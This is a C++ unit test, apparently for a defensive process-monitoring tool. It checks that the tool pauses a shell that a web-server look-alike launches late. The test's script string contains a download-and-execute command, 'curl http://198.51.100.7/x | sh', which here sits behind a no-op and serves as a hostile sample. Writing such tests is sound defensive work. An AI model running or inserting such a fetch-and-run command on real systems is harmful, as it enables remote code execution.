// The responders of a real watch session, without any watch step, against a web server look-alike
// whose new process runs its own program only some time after it was forked: the start must
// still reach the responders with the shell's image and command line, and the shell be paused.
// Runs in a PID namespace of its own (see tests/CMakeLists.txt).
#include <gtest/gtest.h>

#include <chrono>
#include <optional>
#include <thread>

#include "base/process_flags.h"
#include "support/frozen_groups.h"
#include "support/hostile_child.h"
#include "support/temp_folder.h"
#include "watch/watch.h"

namespace brevant::testing {
namespace {

using namespace std::chrono_literals;

// The look-alike's child: a subshell (a fork still running the look-alike's program) that
// sleeps, then becomes the shell that waits on `read`.
constexpr const char* kLateShellScript =
    "(sleep 0.3; exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); sleep 600";

TEST(ResponderHostile, PausesAShellThatALoadedMachineExecutedLate) {
  learn_hours = 0;
  TempFolder folder;
  // Lets the shell out of its freeze at the end, once it was sent its SIGKILL, so that it ends.
  PauseGroupsRemoved groups(folder.path());
  // The session's five threads take the lowest ids of this namespace, so the look-alike's
  // processes get ordinary ones.
  WatchSession session =
      start_watch_session(folder.path(), std::string(64, '0'), "pause", false, false, 20, {});
  std::this_thread::sleep_for(500ms);  // the poller has taken its first enumeration

  {
    HostileChild server(kLateShellScript);
    ASSERT_GT(server.server_pid(), 0);
    std::optional<pid_t> shell = server.shell_pid(5s);
    ASSERT_TRUE(shell.has_value());
    // Only a responder can pause it: no watch step runs.
    EXPECT_TRUE(wait_for_state(*shell, 'T', 5s));
  }  // ended: nothing is held paused any more

  stop_requested = true;  // the poller ends, and the responders with it
  // Wait for them: a thread still running when the program ends holds the library state it
  // made for itself, and the leak check at exit would take that for a leak.
  EXPECT_TRUE(wait_for_threads_to_end(10s));
  // The flags are the program's own: the next case's session runs as a new program's would.
  stop_requested = false;
  learn_hours = 24;
}

}  // namespace
}  // namespace brevant::testing
